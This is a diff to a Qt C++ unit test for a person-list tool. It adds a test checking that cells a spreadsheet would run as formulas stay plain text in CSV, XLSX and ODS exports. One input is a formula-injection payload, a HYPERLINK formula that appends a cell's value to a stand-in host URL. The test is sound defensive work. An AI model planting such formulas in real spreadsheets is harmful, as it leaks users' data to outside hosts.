@@ -151,6 +151,8 @@ private slots:
     void unreadableFiles();
     void failedWriteLeavesNoFile();
     void problemsOnly();
+    void formulasStayText_data();
+    void formulasStayText();
 
 private:
     const municipality::MunicipalityList list_{testing::fixtureList()};
@@ -860,6 +862,56 @@ void TestLists::problemsOnly() {
     QVERIFY(problems.contains(u"Rossi;"_qs));
     QVERIFY(problems.contains(u"H501B"_qs));
     QVERIFY(!problems.contains(u"H501A;corretto"_qs));
+}
+
+void TestLists::formulasStayText_data() {
+    QTest::addColumn<QString>("format");
+    QTest::newRow("csv") << u"csv"_qs;
+    QTest::newRow("xlsx") << u"xlsx"_qs;
+    QTest::newRow("ods") << u"ods"_qs;
+}
+
+// Cells a spreadsheet would run as formulas: the problems export writes them as text behind an
+// apostrophe; the list written back keeps them as the text they were.
+void TestLists::formulasStayText() {
+    QFETCH(QString, format);
+    const QStringList notes{u"=HYPERLINK(\"http://x.invalid/?\"&B2,\"clic\")"_qs, u"+39 06 1"_qs,
+                            u"-1"_qs, u"@SUM(A1:A9)"_qs};
+    Rows rows{{fixtures::text(u"Cognome"_qs), fixtures::text(u"Nome"_qs),
+               fixtures::text(u"Data"_qs), fixtures::text(u"Sesso"_qs), fixtures::text(u"Luogo"_qs),
+               fixtures::text(u"Note"_qs)}};
+    QString csv = u"Cognome;Nome;Data;Sesso;Luogo;Note\r\n"_qs;
+    for (const QString &note : notes) {
+        // Sex X: every row is one to check.
+        rows.push_back({fixtures::text(u"Rossi"_qs), fixtures::text(u"Mario"_qs),
+                        fixtures::text(u"01/01/1980"_qs), fixtures::text(u"X"_qs),
+                        fixtures::text(u"Roma"_qs), fixtures::text(note)});
+        csv += u"Rossi;Mario;01/01/1980;X;Roma;\""_qs +
+               QString(note).replace(u"\""_qs, u"\"\""_qs) + u"\"\r\n"_qs;
+    }
+    const QByteArray data = format == u"xlsx"  ? fixtures::xlsx(rows)
+                            : format == u"ods" ? fixtures::ods(rows)
+                                               : csv.toUtf8();
+    Format f;
+    QVERIFY(PersonList::formatOf(u"x."_qs + format, f));
+    PersonList list;
+    QString error;
+    QVERIFY2(list.openData(data, f, error), qPrintable(error));
+    QVERIFY(list.computeAll(list_, kToday));
+    QCOMPARE(list.counts().refused, int(notes.size()));
+
+    QString exported = QString::fromUtf8(list.problemsData());
+    if (exported.startsWith(QChar(0xFEFF)))
+        exported.remove(0, 1);
+    const Grid problems = parseCsv(exported);
+    QCOMPARE(problems.size(), std::size_t(notes.size() + 1));
+    for (qsizetype i = 0; i < notes.size(); ++i)
+        QCOMPARE(problems[std::size_t(i + 1)][5], u'\'' + notes[i]);
+
+    PersonList back;
+    QVERIFY2(back.openData(list.saveData(error), f, error), qPrintable(error));
+    for (qsizetype i = 0; i < notes.size(); ++i)
+        QCOMPARE(back.cells().cell(int(i + 1), 5), notes[i]);
 }
 
 QTEST_GUILESS_MAIN(TestLists)
